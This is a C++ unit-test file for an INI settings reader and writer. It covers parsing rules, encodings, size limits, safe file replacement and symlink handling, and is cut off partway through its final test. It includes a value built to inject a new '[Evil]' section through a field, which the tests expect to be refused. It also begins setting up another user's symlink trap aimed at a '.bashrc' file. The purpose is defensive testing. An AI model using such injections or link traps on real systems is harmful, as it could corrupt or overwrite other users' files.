/*
 * Exercises the INI profile reader and writer: LoadProfile parses a file into a ProfileDocument,
 * the Get functions look values up in it, SetProfileString edits it in place, and StoreProfile
 * writes it back, while the Read and Write functions do a whole load-and-lookup or load-set-store
 * on a path. The tests check the lookup rules on hand-edited text, that a store changes only what
 * was set and keeps line ends and encoding, and that invalid or oversize input is refused. On
 * POSIX they also check that failed writes leave the old file, that links are handled, and that
 * folders other users control are never written through.
 */
#include "platform/ini_profile.h"

#include <gtest/gtest.h>

#include <cerrno>
#include <climits>
#include <cstdint>
#include <filesystem>
#include <functional>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include "tests/support/crt_recurrence.h"
#include "tests/support/temp_dir.h"
#include "tests/support/utf16.h"

// File modes, links, FIFOs and resource limits: the POSIX backend's own cases.
#ifndef _WIN32
#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "tests/support/process.h"
#endif

namespace tetrabloom {
namespace {

using test_support::ReadBytes;
using test_support::TempDir;
using test_support::Utf16LeWithBom;
using test_support::WriteBytes;

// Records a non-fatal failure with the status message but still returns the document, so the rest
// of the test keeps running and reports its own mismatches.
ProfileDocument LoadOrFail(const std::string& path) {
  ProfileDocument doc;
  ProfileStatus status = LoadProfile(path, doc);
  EXPECT_TRUE(status.Ok()) << status.Message();
  return doc;
}

// One file that covers many lookup rules at once: duplicate sections and keys that differ only in
// case, quoted and unquoted values, comment lines, a line without '=', a header missing ']', and a
// key placed before any section.
constexpr char kHandEdited[] =
    "orphan=before any section\n"
    "; a comment\n"
    "[Other]\n"
    "ScreenWidth=1\n"
    "[ config ]\n"
    "SCREENWIDTH = 1024\n"
    "screenwidth=2\n"
    "  Quoted = \"  padded  \"\n"
    "Single='x'\n"
    "Mismatched=\"x'\n"
    "LoneQuote=\"\n"
    "Empty=\n"
    "EmptyQuotes=\"\"\n"
    ";Commented=3\n"
    "  ;Indented=4\n"
    "Semicolon=a ; b\n"
    "NoEquals\n"
    "Equals=a=b\n"
    "Tabs\t=\tt\t\n"
    "[Broken\n"
    "Third=6\n"
    "[Config] trailing text\n"
    "Second=5\n"
    "SCREENWIDTH=3\n";

TEST(IniProfileRead, FollowsTheProfileRules) {
  TempDir dir;
  WriteBytes(dir / "a.ini", kHandEdited);
  ProfileDocument doc = LoadOrFail(dir / "a.ini");
  struct Case {
    const char* section;
    const char* key;
    const char* expected;
  };
  // Names are matched with surrounding blanks trimmed and case ignored, so "  CONFIG " finds [
  // config ]. Quotes are stripped only when the value has a matching pair at both ends, as
  // Mismatched and LoneQuote show. A leading ';' makes the whole line a comment, even when the
  // line is indented.
  const Case cases[] = {
      {"Config", "SCREENWIDTH      ", "1024"},  // padded key, blanks around '=', first wins
      {"  CONFIG ", "screenwidth", "1024"},
      {"Other", "SCREENWIDTH", "1"},
      {"Config", " Quoted ", "  padded  "},
      {"Config", "Single", "x"},
      {"Config", "Mismatched", "\"x'"},
      {"Config", "LoneQuote", "\""},
      {"Config", "Empty", ""},
      {"Config", "EmptyQuotes", ""},
      {"Config", ";Commented", "<default>"},
      {"Config", "Commented", "<default>"},
      {"Config", "Indented", "<default>"},
      {"Config", "Semicolon", "a ; b"},  // ';' inside a line is text
      {"Config", "NoEquals", "<default>"},
      {"Config", "Equals", "a=b"},
      {"Config", "Tabs", "t"},
      {"Config", "Third", "6"},           // a header without ']' does not start a section
      {"Config", "Second", "<default>"},  // only the first matching section counts
      {"Config", "orphan", "<default>"},
      {"Missing", "SCREENWIDTH", "<default>"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(GetProfileString(doc, c.section, c.key, "<default>"), c.expected)
        << "[" << c.section << "] " << c.key;
  }
  // ReadProfileString loads the file on each call, and a missing file yields the default instead
  // of an error.
  EXPECT_EQ(ReadProfileString("config", "screenwidth", "", dir / "a.ini"), "1024");
  EXPECT_EQ(ReadProfileString("config", "screenwidth", "dflt", dir / "missing.ini"), "dflt");
}

TEST(IniProfileRead, IntegerTakesTheLeadingDecimalNumber) {
  struct Case {
    std::string text;
    std::int32_t expected;
  };
  // The integer reader strips quotes as the string reader does, then takes an optional sign and
  // the leading decimal digits. Text with no digits gives 0, and only an empty value keeps the
  // default. The expected results wrap modulo 2^32: 4294967297 is 2^32 + 1 and gives 1, 2147483648
  // is 2^31 and lands on INT32_MIN, and -4294967295 is -(2^32 - 1) and gives 1.
  const Case cases[] = {
      {"12abc", 12},
      {"abc", 0},
      {"-1", -1},
      {"+7", 7},
      {"'42'", 42},
      {"\" 9\"", 9},
      {"0x10", 0},
      {"-", 0},
      {"4294967297", 1},
      {"2147483648", INT32_MIN},
      {"-4294967295", 1},
      {"", 77},  // empty keeps the default
      // The text ends at a NUL, as for the string reader: what is left may be empty.
      {{"\0 5", 3}, 77},
      {{"\0", 1}, 77},
      {{"12\0"
        "3",
        4},
       12},
      {{"'\0 5'", 5}, 77},
  };
  TempDir dir;
  // All cases go into one [Config] section as keys K0, K1 and so on, so each expected value is
  // looked up by its index. Texts built with an explicit length carry their NUL bytes into the
  // file.
  std::string text = "[Config]\n";
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    text += "K" + std::to_string(i) + "=" + cases[i].text + "\n";
  }
  WriteBytes(dir / "a.ini", text);
  ProfileDocument doc = LoadOrFail(dir / "a.ini");
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    EXPECT_EQ(GetProfileInt(doc, "Config", "K" + std::to_string(i), 77), cases[i].expected)
        << cases[i].text;
  }
  EXPECT_EQ(GetProfileInt(doc, "Config", "Missing", 77), 77);
  EXPECT_EQ(ReadProfileInt("Config", "K0", 77, dir / "a.ini"), 12);
  // K12 is the case whose text starts with a NUL, so the string reader sees an empty value there
  // as well.
  EXPECT_EQ(GetProfileString(doc, "Config", "K12", "<default>"), "");
}

TEST(IniProfileRead, LoneCarriageReturnEndsALine) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  // Mixed line ends, and a value broken by a CR in an editor that shows none.
  const std::string original = "[Config]\rA=1\r\nFontName=Ar\rial\nB=2\r\r\nC=3";
  WriteBytes(path, original);
  ProfileDocument doc = LoadOrFail(path);
  EXPECT_EQ(GetProfileString(doc, "Config", "A", ""), "1");
  // A lone CR ends the line, so "Ar" is the value and "ial" becomes a line of its own with no '=',
  // which is kept but is no key.
  EXPECT_EQ(GetProfileString(doc, "Config", "FontName", ""), "Ar");
  EXPECT_EQ(GetProfileString(doc, "Config", "B", ""), "2");
  EXPECT_EQ(GetProfileInt(doc, "Config", "C", 0), 3);
  // Every line end is written back as it was; an added line takes the first one.
  ASSERT_TRUE(SetProfileString(doc, "Config", "FontName", "Sans"));
  ASSERT_TRUE(SetProfileString(doc, "Config", "D", "4"));
  ASSERT_TRUE(StoreProfile(doc, path));
  // Only the value of the FontName line changes, and its CR and the "ial" line stay. C's line had
  // no end, so it is given the file's first line end, a lone CR, before D; D, now the last line,
  // gets none.
  EXPECT_EQ(ReadBytes(path), "[Config]\rA=1\r\nFontName=Sans\rial\nB=2\r\r\nC=3\rD=4");

  // The same rules hold in UTF-16LE: values come back as UTF-8, and a store with no edits
  // reproduces the original bytes.
  const std::u16string utf16 = u"[Config]\rA=\u00E9\rB=2\r\n";
  WriteBytes(path, Utf16LeWithBom(utf16));
  doc = LoadOrFail(path);
  EXPECT_EQ(GetProfileString(doc, "Config", "A", ""), "\xC3\xA9");
  EXPECT_EQ(GetProfileString(doc, "Config", "B", ""), "2");
  ASSERT_TRUE(StoreProfile(doc, path));
  EXPECT_EQ(ReadBytes(path), Utf16LeWithBom(utf16));
}

TEST(IniProfileWrite, ChangesOnlyTheKeyAndKeepsEverythingElse) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  WriteBytes(path,
             "; settings\n"
             "top=1\n"
             "[Config]\n"
             "  screenwidth =  1024\n"
             "FontName=Old\n"
             "\n"
             "; trailing comment of the section\n"
             "[Other]\n"
             "x=1\n"
             "[Config]\n"
             "SCREENWIDTH=3");  // no line end at the end of the file
  ProfileDocument doc = LoadOrFail(path);
  // Trailing blanks are trimmed before matching, so this replaces the value of the existing
  // screenwidth line and keeps its spelling, its indent and the blanks around '='.
  ASSERT_TRUE(SetProfileString(doc, "Config", "SCREENWIDTH      ", "800"));
  // A new key goes after the last key line of the first [Config], ahead of the blank line and the
  // trailing comment, so that comment stays at the end of the section.
  ASSERT_TRUE(SetProfileString(doc, "Config", "GenerationMax    ", "8"));
  ASSERT_TRUE(SetProfileString(doc, "Config", "Empty", ""));
  // A missing section is added at the end of the file after a blank line, with its name trimmed.
  // Because the file had no final line end, one is first added to SCREENWIDTH=3.
  ASSERT_TRUE(SetProfileString(doc, " Added ", "Key", "v"));
  ASSERT_TRUE(StoreProfile(doc, path));
  EXPECT_EQ(ReadBytes(path),
            "; settings\n"
            "top=1\n"
            "[Config]\n"
            "  screenwidth =  800\n"
            "FontName=Old\n"
            "GenerationMax=8\n"
            "Empty=\n"
            "\n"
            "; trailing comment of the section\n"
            "[Other]\n"
            "x=1\n"
            "[Config]\n"
            "SCREENWIDTH=3\n"
            "\n"
            "[Added]\n"
            "Key=v\n");
  EXPECT_EQ(dir.Entries(), std::set<std::string>{"a.ini"});  // no temporary file left

  // A key added as the last line of a file without a final line end keeps it that way.
  WriteBytes(path, "[Config]\nA=1");
  ASSERT_TRUE(WriteProfileString("Config", "B", "2", path));
  EXPECT_EQ(ReadBytes(path), "[Config]\nA=1\nB=2");
  // An empty section gets its first key right below the header.
  WriteBytes(path, "[Config]\n\n[Next]\n");
  ASSERT_TRUE(WriteProfileString("Config", "A", "1", path));
  EXPECT_EQ(ReadBytes(path), "[Config]\nA=1\n\n[Next]\n");
}

// The settings file is usually named relative to the current folder ("./Tetrabloom.ini").
TEST(IniProfileWrite, ReplacesAFileNamedRelativeToTheCurrentFolder) {
  // Only EXPECT checks run between the two current_path calls, so a failure cannot skip restoring
  // the previous folder.
  TempDir dir;
  const std::filesystem::path before = std::filesystem::current_path();
  std::filesystem::current_path(dir.Path());
  for (const char* name : {"./a.ini", "a.ini"}) {
    SCOPED_TRACE(name);
    WriteBytes(dir / "a.ini", "[Config]\nA=1\n");
    // Both spellings must replace dir/a.ini in place, and the check after the loop shows that
    // nothing else is left in the folder.
    ProfileStatus stored = WriteProfileString("Config", "A", "2", name);
    EXPECT_TRUE(stored.Ok()) << stored.Message();
    EXPECT_EQ(ReadBytes(dir / "a.ini"), "[Config]\nA=2\n");
  }
  std::filesystem::current_path(before);
  EXPECT_EQ(dir.Entries(), std::set<std::string>{"a.ini"});
}

TEST(IniProfileWrite, NewFileIsUtf8WithLineFeeds) {
  TempDir dir;
  // The trailing blank of the key is trimmed, and a new file gets no byte order mark and LF line
  // ends.
  ASSERT_TRUE(WriteProfileString("Config", "FontName ", "Gr\xC3\xBC\xC3\x9F", dir / "new.ini"));
  EXPECT_EQ(ReadBytes(dir / "new.ini"), "[Config]\nFontName=Gr\xC3\xBC\xC3\x9F\n");
}

TEST(IniProfileWrite, ValuesReadBackExactlyOrAreRefused) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  // Texts reading would alter are quoted on the way out.
  for (const char* value : {" x ", "'a'", "\"q\"", "a\"", "\"", "\t"}) {
    ASSERT_TRUE(WriteProfileString("Config", "K", value, path));
    // Each value must read back unchanged; unquoted, its outer blanks would be trimmed and its
    // outer quotes stripped on reading.
    EXPECT_EQ(ReadProfileString("Config", "K", "<default>", path), value);
  }
  WriteBytes(path, "[Config]\nK=1\n");
  ProfileDocument doc = LoadOrFail(path);
  struct Case {
    const char* section;
    const char* key;
    std::string value;
  };
  // Each of these would not read back as written. A line break would start a new line or section,
  // a NUL would end the value, '=' in a key or ']' in a section name would be split elsewhere, a
  // leading ';' would make a comment, and a name that trims to empty cannot be found.
  const Case refused[] = {
      {"Config", "K", "1\n[Evil]\nx=1"},
      {"Config", "K", "1\r"},
      {"Config", "K", {"a\0b", 3}},
      {"Config", "a=b", "1"},
      {"Con]fig", "K", "1"},
      {"Config", ";K", "1"},
      {"Config", "  ", "1"},
      {"", "K", "1"},
  };
  for (const Case& c : refused) {
    ProfileStatus status = SetProfileString(doc, c.section, c.key, c.value);
    EXPECT_EQ(status.error, EINVAL) << c.section << " " << c.key << " " << c.value;
  }
  // Refused calls leave the document untouched, so the store writes the file back byte for byte.
  ASSERT_TRUE(StoreProfile(doc, path));
  EXPECT_EQ(ReadBytes(path), "[Config]\nK=1\n");
}

TEST(IniProfileEncoding, TextThatIsNotUtf8IsRefusedInEveryEncoding) {
  const std::string notUtf8[] = {
      "\xFF",
      "a\x80"
      "b",
      "\xE2\x82",                  // cut short
      "\xC0\xAF",                  // overlong '/'
      "\xF4\x90\x80\x80",          // past U+10FFFF
      "\xED\xA0\x80",              // a lone surrogate
      "\xED\xA0\xBD\xED\xB8\x80",  // U+1F600 as a surrogate pair of two 3-byte sequences
  };
  const std::string utf8[] = {"\xC3\xA9t\xC3\xA9", "\xF0\x9F\x98\x80", "\xEF\xBF\xBF",
                              "\xF4\x8F\xBF\xBF", "\x7F\x01"};
  // Each start is either an empty file or a byte order mark, so the same checks run once for each
  // encoding a loaded document can carry.
  const std::string starts[] = {"", "\xEF\xBB\xBF", "\xFF\xFE", "\xFE\xFF"};
  TempDir dir;
  const std::string path = dir / "a.ini";
  for (const std::string& start : starts) {
    SCOPED_TRACE(::testing::PrintToString(start));
    WriteBytes(path, start);
    ProfileDocument doc = LoadOrFail(path);
    for (const std::string& bad : notUtf8) {
      SCOPED_TRACE(::testing::PrintToString(bad));
      EXPECT_EQ(SetProfileString(doc, "Config", "K", bad).error, EINVAL);
      // Invalid bytes are refused wherever they appear: in the value, the key or the section name.
      EXPECT_EQ(SetProfileString(doc, "Config", "K" + bad, "1").error, EINVAL);
      EXPECT_EQ(SetProfileString(doc, "Config" + bad, "K", "1").error, EINVAL);
    }
    // No refused call added a line, so the rejected text did not reach the document even in part.
    EXPECT_TRUE(doc.lines.empty());
    // What is accepted reads back exactly after a store and a load.
    for (const std::string& text : utf8) {
      ASSERT_TRUE(SetProfileString(doc, "S" + text, "K" + text, text));
    }
    ASSERT_TRUE(StoreProfile(doc, path));
    ProfileDocument reloaded = LoadOrFail(path);
    // The store keeps the encoding chosen at load time, and every accepted text, including 4-byte
    // sequences, survives the round trip.
    EXPECT_EQ(reloaded.encoding, doc.encoding);
    for (const std::string& text : utf8) {
      EXPECT_EQ(GetProfileString(reloaded, "S" + text, "K" + text, "<default>"), text)
          << ::testing::PrintToString(text);
    }
  }
}

TEST(IniProfileEncoding, Utf8ByteOrderMarkAndCrLfAreKept) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  WriteBytes(path, "\xEF\xBB\xBF[Config]\r\nA=\xC3\xA4\r\n; note\r\n");
  ProfileDocument doc = LoadOrFail(path);
  // The byte order mark is detected, and the file's CRLF is used for the added key, the new
  // section and the blank line before it.
  EXPECT_EQ(doc.encoding, ProfileEncoding::kUtf8Bom);
  EXPECT_EQ(GetProfileString(doc, "Config", "A", ""), "\xC3\xA4");
  ASSERT_TRUE(SetProfileString(doc, "Config", "B", "2"));
  ASSERT_TRUE(SetProfileString(doc, "New", "C", "3"));
  ASSERT_TRUE(StoreProfile(doc, path));
  EXPECT_EQ(ReadBytes(path),
            "\xEF\xBB\xBF[Config]\r\nA=\xC3\xA4\r\nB=2\r\n; note\r\n\r\n[New]\r\nC=3\r\n");
}

TEST(IniProfileEncoding, Utf16LeIsReadAndWrittenBackAsUtf16Le) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  // A lone surrogate in the comment must survive the rewrite unchanged.
  const std::u16string before =
      u"[Config]\r\n"
      u"FontName = \u30E1\u30A4\u30EA\u30AA \U0001F600\r\n"
      u"; odd \xD800 comment\r\n";
  WriteBytes(path, Utf16LeWithBom(before) + "\x41");  // and a dangling last byte
  ProfileDocument doc = LoadOrFail(path);
  EXPECT_EQ(doc.encoding, ProfileEncoding::kUtf16Le);
  // Lookup ignores case here too, and the value comes back as UTF-8, including the character that
  // the file holds as a surrogate pair.
  EXPECT_EQ(GetProfileString(doc, "config", "FONTNAME", ""),
            "\xE3\x83\xA1\xE3\x82\xA4\xE3\x83\xAA\xE3\x82\xAA \xF0\x9F\x98\x80");
  ASSERT_TRUE(SetProfileString(doc, "Config", "Dir", "\xC3\xA9t\xC3\xA9"));
  ASSERT_TRUE(StoreProfile(doc, path));
  const std::u16string after =
      u"[Config]\r\n"
      u"FontName = \u30E1\u30A4\u30EA\u30AA \U0001F600\r\n"
      u"Dir=\u00E9t\u00E9\r\n"
      u"; odd \xD800 comment\r\n";
  // The lone surrogate in the comment and the dangling last byte are written back unchanged,
  // although neither has a UTF-8 form; the Dir line is the only change.
  EXPECT_EQ(ReadBytes(path), Utf16LeWithBom(after) + "\x41");
}

TEST(IniProfileBounds, ValuesAreCutByCharactersNotBytes) {
  // CutToChars counts UTF-8 characters, so two two-byte characters keep four bytes.
  EXPECT_EQ(CutToChars("\xC3\xA4\xC3\xB6\xC3\xBC", 2), "\xC3\xA4\xC3\xB6");
  EXPECT_EQ(CutToChars("\x80\x80\x80", 2), "\x80\x80");  // stray bytes count one each
  EXPECT_EQ(CutToChars("\xE2\x82", 5), "\xE2\x82");      // a cut-off sequence is not overrun
  TempDir dir;
  WriteBytes(dir / "a.ini", "[Config]\nK=" + std::string(300, 'x') + "\n");
  // Values are capped at 255 characters, and so is a default returned for a missing key.
  EXPECT_EQ(ReadProfileString("Config", "K", "", dir / "a.ini"), std::string(255, 'x'));
  EXPECT_EQ(ReadProfileString("Config", "Missing", std::string(300, 'd'), dir / "a.ini"),
            std::string(255, 'd'));
  // Not "nul.ini": Windows takes that name for its null device.
  WriteBytes(dir / "zero.ini", std::string("[Config]\nK=ab\0cd\n", 17));
  // The value stops at the first NUL byte in the line.
  EXPECT_EQ(ReadProfileString("Config", "K", "", dir / "zero.ini"), "ab");
}

TEST(IniProfileBounds, LargeAndBinaryFilesNeitherCrashNorHang) {
  TempDir dir;
  // 4 MiB of noise, one 4 MiB line, then a real section at the end.
  std::string noise(4u << 20, '\0');
  std::uint32_t state = 1;
  for (char& c : noise) {
    // The bytes come from a fixed seed of 1, so every run writes the same file; each byte is taken
    // from the state shifted right by 16, cut to 8 bits.
    state = test_support::NextRandomState(state);
    c = static_cast<char>(state >> 16);
  }
  WriteBytes(dir / "binary.ini", noise + "\n" + std::string(4u << 20, '=') + "\n[Tail]\nKey=v\n");
  ProfileDocument doc = LoadOrFail(dir / "binary.ini");
  EXPECT_EQ(GetProfileString(doc, "Tail", "Key", ""), "v");
  EXPECT_EQ(GetProfileInt(doc, "Config", "SCREENWIDTH", 800), 800);
  ASSERT_TRUE(SetProfileString(doc, "Tail", "Key", "w"));
  ASSERT_TRUE(StoreProfile(doc, dir / "binary.ini"));
  // Only the one value changes; the noise and the long line are written back byte for byte.
  EXPECT_EQ(ReadBytes(dir / "binary.ini"),
            noise + "\n" + std::string(4u << 20, '=') + "\n[Tail]\nKey=w\n");

  // Beyond the size limit the file is neither read nor replaced (sparse, so it costs no disk).
  const std::string huge = dir / "huge.ini";
  WriteBytes(huge, "[Config]\nK=1\n");
  std::filesystem::resize_file(huge, kProfileFileMax + 1);
  ProfileDocument hugeDoc;
  // The load fails with EFBIG. The reader then falls back to its default, and the writer refuses
  // and leaves the file at its size.
  EXPECT_EQ(LoadProfile(huge, hugeDoc).error, EFBIG);
  EXPECT_EQ(ReadProfileInt("Config", "K", 7, huge), 7);
  EXPECT_EQ(WriteProfileString("Config", "K", "2", huge).error, EFBIG);
  EXPECT_EQ(std::filesystem::file_size(huge), kProfileFileMax + 1);
}

TEST(IniProfileFailure, NonRegularEntriesAreRefused) {
  TempDir dir;
  ASSERT_TRUE(std::filesystem::create_directory(dir / "sub"));
  ProfileDocument doc;
  // A directory is refused with EISDIR by both the load and the write.
  EXPECT_EQ(LoadProfile(dir / "sub", doc).error, EISDIR);
  EXPECT_EQ(WriteProfileString("Config", "K", "1", dir / "sub").error, EISDIR);
#ifdef _WIN32
  EXPECT_EQ(LoadProfile("NUL", doc).error, EINVAL);
  EXPECT_FALSE(LoadProfile("CON", doc).Ok());  // and does not wait for the console
#else
  ASSERT_EQ(::mkfifo((dir / "fifo").c_str(), 0600), 0);
  EXPECT_EQ(LoadProfile(dir / "fifo", doc).error, EINVAL);  // and does not block
  EXPECT_EQ(WriteProfileString("Config", "K", "1", dir / "fifo").error, EINVAL);
#endif
}

TEST(IniProfileFailure, MissingDirectoryIsReportedWithPathAndReason) {
  TempDir dir;
  WriteBytes(dir / "file", "not a directory");
  const std::string path = dir / "file/a.ini";  // the parent is a file, even for root
  ProfileStatus status = WriteProfileString("Config", "K", "1", path);
  // The message starts with the path and ": ", and the system's text for the error follows.
  EXPECT_EQ(status.Message().rfind(path + ": ", 0), 0u) << status.Message();
#ifdef _WIN32
  // Windows reports such a path as not found.
  EXPECT_EQ(status.error, ENOENT);
  EXPECT_NE(status.Message().find("No such file"), std::string::npos) << status.Message();
  EXPECT_NE(status.Message().find("(Windows error 3)"), std::string::npos) << status.Message();
#else
  EXPECT_EQ(status.error, ENOTDIR);
  EXPECT_NE(status.Message().find("Not a directory"), std::string::npos) << status.Message();
#endif
  // The failed write must not have created anything beside the file that blocks the path.
  EXPECT_EQ(dir.Entries(), std::set<std::string>{"file"});
}

#ifndef _WIN32
TEST(IniProfileFailure, FailedWriteLeavesTheOldFileAndNoTemporary) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  const std::string old = "[Config]\nK=old\n; keep me\n";
  WriteBytes(path, old);
  ProfileDocument doc = LoadOrFail(path);
  // The 4096-byte value makes the new file larger than the 1024-byte limit set below, while the
  // old file is well under it.
  ASSERT_TRUE(SetProfileString(doc, "Config", "K", std::string(4096, 'n')));

  // A full disk, as far as this process is concerned; root is bound by it too.
  struct rlimit saved;
  ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &saved), 0);
  struct rlimit small = saved;
  small.rlim_cur = 1024;
  // With SIGXFSZ ignored, going past RLIMIT_FSIZE makes the write fail with EFBIG instead of
  // killing the process. The limit and the handler are both restored right after the store.
  void (*oldHandler)(int) = ::signal(SIGXFSZ, SIG_IGN);
  ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &small), 0);
  ProfileStatus status = StoreProfile(doc, path);
  ::setrlimit(RLIMIT_FSIZE, &saved);
  ::signal(SIGXFSZ, oldHandler);

  EXPECT_EQ(status.error, EFBIG);
  // The store failed, yet the original file is intact and no partial temporary file remains.
  EXPECT_EQ(ReadBytes(path), old);
  EXPECT_EQ(dir.Entries(), std::set<std::string>{"a.ini"});
}

TEST(IniProfileFailure, UnwritableDirectoryLeavesTheOldFile) {
  TempDir dir;
  const std::string path = dir / "a.ini";
  WriteBytes(path, "[Config]\nK=old\n");
  ASSERT_EQ(::chmod(path.c_str(), 0666), 0);  // the file itself is writable, its directory not
  // Root ignores directory permissions, so the file is given to the unprivileged user the write
  // runs as; that user may write the file but not its folder.
  if (::geteuid() == 0) {
    ASSERT_EQ(::chown(path.c_str(), 65534, 65534), 0);  // and the writer's
  }
  // Under root, 0755 keeps the folder reachable but unwritable for the unprivileged writer;
  // otherwise 0555 makes it unwritable for the test's own user.
  ASSERT_EQ(::chmod(dir.Path().c_str(), ::geteuid() == 0 ? 0755 : 0555), 0);
  EXPECT_TRUE(test_support::RunUnprivileged([&] {
    ProfileStatus status = WriteProfileString("Config", "K", "new", path);
    // Success needs EACCES at the temporary-file step. The old content checked below shows that
    // the file was not overwritten in place, although its own mode would allow that.
    return status.error == EACCES && status.step.find("temporary file") != std::string::npos;
  }));
  EXPECT_EQ(ReadBytes(path), "[Config]\nK=old\n");
  EXPECT_EQ(dir.Entries(), std::set<std::string>{"a.ini"});
}

TEST(IniProfileWrite, LinkIsFollowedAndPermissionsKept) {
  TempDir dir;
  const std::string target = dir / "real.ini", link = dir / "link.ini";
  WriteBytes(target, "[Config]\nK=1\n");
  ASSERT_EQ(::chmod(target.c_str(), 0640), 0);
  // The link text is relative, and it resolves against the link's own folder.
  ASSERT_EQ(::symlink("real.ini", link.c_str()), 0);
  ASSERT_TRUE(WriteProfileString("Config", "K", "2", link));
  struct stat st;
  // The path is still a link afterwards, so the target was replaced and the link left alone, and
  // the target kept its 0640 mode.
  ASSERT_EQ(::lstat(link.c_str(), &st), 0);
  EXPECT_TRUE(S_ISLNK(st.st_mode));
  ASSERT_EQ(::stat(target.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0640u);
  EXPECT_EQ(ReadBytes(target), "[Config]\nK=2\n");
}

// A link whose file does not exist yet: the file is made where the link points (in the target's
// folder, through any chain of links) and every link stays.
TEST(IniProfileWrite, LinkToAMissingFileMakesTheTarget) {
  struct Case {
    const char* what;
    std::vector<std::pair<std::string, std::string>> links;  // name -> link text, made in order
    std::string written;                                     // where the file must appear
  };
  TempDir dir;
  ASSERT_EQ(::mkdir((dir / "conf").c_str(), 0700), 0);
  const std::vector<Case> cases = {
      {"relative, same folder", {{"a.ini", "real-a.ini"}}, "real-a.ini"},
      {"relative, other folder", {{"b.ini", "conf/real-b.ini"}}, "conf/real-b.ini"},
      {"absolute", {{"c.ini", dir / "conf/real-c.ini"}}, "conf/real-c.ini"},
      // conf/d2.ini is relative to its own folder, conf/.
      {"chain", {{"conf/d2.ini", "real-d.ini"}, {"d.ini", "conf/d2.ini"}}, "conf/real-d.ini"},
  };
  for (const Case& c : cases) {
    for (const auto& [name, text] : c.links) {
      ASSERT_EQ(::symlink(text.c_str(), (dir / name).c_str()), 0) << c.what;
    }
    const std::string path = dir / c.links.back().first;
    // The target does not exist yet, so the write creates it at the end of the chain of links.
    ASSERT_TRUE(WriteProfileString("Config", "K", "v", path)) << c.what;
    EXPECT_EQ(ReadBytes(dir / c.written), "[Config]\nK=v\n") << c.what;
    for (const auto& [name, text] : c.links) {
      struct stat st;
      ASSERT_EQ(::lstat((dir / name).c_str(), &st), 0) << c.what;
      EXPECT_TRUE(S_ISLNK(st.st_mode)) << c.what << ": " << name;
    }
    // Written again through the same link: replaced in place.
    ASSERT_TRUE(WriteProfileString("Config", "K", "w", path)) << c.what;
    EXPECT_EQ(ReadBytes(dir / c.written), "[Config]\nK=w\n") << c.what;
  }
  // No temporary file left behind anywhere.
  for (const std::string& name : dir.Entries()) EXPECT_EQ(name.find(".tmp"), std::string::npos);
  for (const auto& entry : std::filesystem::directory_iterator(dir / "conf")) {
    EXPECT_EQ(entry.path().string().find(".tmp"), std::string::npos);
  }

  // A link into a missing folder, and a cycle: reported, and the links are left as they were.
  ASSERT_EQ(::symlink("nowhere/x.ini", (dir / "lost.ini").c_str()), 0);
  // A target in a missing folder gives ENOENT, and two links naming each other give ELOOP; neither
  // link is replaced by a regular file.
  EXPECT_EQ(WriteProfileString("Config", "K", "v", dir / "lost.ini").error, ENOENT);
  ASSERT_EQ(::symlink("loop2.ini", (dir / "loop1.ini").c_str()), 0);
  ASSERT_EQ(::symlink("loop1.ini", (dir / "loop2.ini").c_str()), 0);
  EXPECT_EQ(WriteProfileString("Config", "K", "v", dir / "loop1.ini").error, ELOOP);
  for (const char* name : {"lost.ini", "loop1.ini", "loop2.ini"}) {
    struct stat st;
    ASSERT_EQ(::lstat((dir / name).c_str(), &st), 0);
    EXPECT_TRUE(S_ISLNK(st.st_mode)) << name;
  }
}

// Runs action as another user (nobody), as someone sharing the machine would.
bool AsOtherUser(const std::function<bool()>& action) {
  // The child sets its group before its user, because once setuid has dropped root it can no
  // longer change the group. Exit code 2 marks a failed switch, and 1 marks action returning
  // false.
  const pid_t pid = ::fork();
  if (pid < 0) return false;
  if (pid == 0) {
    if (::setgid(65534) != 0 || ::setuid(65534) != 0) ::_exit(2);
    ::_exit(action() ? 0 : 1);
  }
  int status = 0;
  // True only if the child exited normally with 0, so a crash or a signal inside action counts as
  // failure.
  return ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

// A snapshot used to prove that a file was left alone: its contents, mode, owner and status-change
// time. The change time moves on any write, chmod, chown or change of link count.
struct FileState {
  std::string bytes;
  mode_t mode = 0;
  uid_t owner = 0;
  struct timespec changed {};
  bool operator==(const FileState& o) const {
    return bytes == o.bytes && mode == o.mode && owner == o.owner &&
           changed.tv_sec == o.changed.tv_sec && changed.tv_nsec == o.changed.tv_nsec;
  }
};

FileState StateOf(const std::string& path) {
  struct stat st {};
  EXPECT_EQ(::lstat(path.c_str(), &st), 0) << path;
  // lstat describes a link itself while ReadBytes follows links, so both views are recorded for
  // the secret, which is a regular file.
  return {ReadBytes(path), st.st_mode, st.st_uid, st.st_ctim};
}

// Another user's placements in a sticky world-writable folder (as /tmp) and in a folder of
// their own that the user works in: whatever they point at, no file of the user's changes.
TEST(IniProfileWrite, AnotherUsersLinksAndFilesAreNeverWrittenThrough) {
  // Root is needed so that AsOtherUser can switch users and so that the other user's folder can be
  // chowned.
  if (::geteuid() != 0) GTEST_SKIP() << "needs root to act as another user";
  TempDir dir;
  ASSERT_EQ(::chmod(dir.Path().c_str(), 0755), 0);
  const std::string victim = dir / "home", secret = dir / "home/.bashrc";
  const std::string sticky = dir / "tmp", theirs = dir / "theirs";
  ASSERT_EQ(::mkdir(victim.c_str(), 0755), 0);
  WriteBytes(secret, "echo mine\n");
  ASSERT_EQ(::mkdir(sticky.c_str(), 0755), 0);
  // Mode 01777 makes the folder world-writable with the sticky bit, as a shared temporary folder
  // is.
  ASSERT_EQ(::chmod(sticky.c_str(), 01777), 0);
  // A world-writable folder owned by the other user, who may therefore rename and replace any
  // entry in it.
  ASSERT_EQ(::mkdir(theirs.c_str(), 0777), 0);
  ASSERT_EQ(::chown(theirs.c_str(), 65534, 65534), 0);
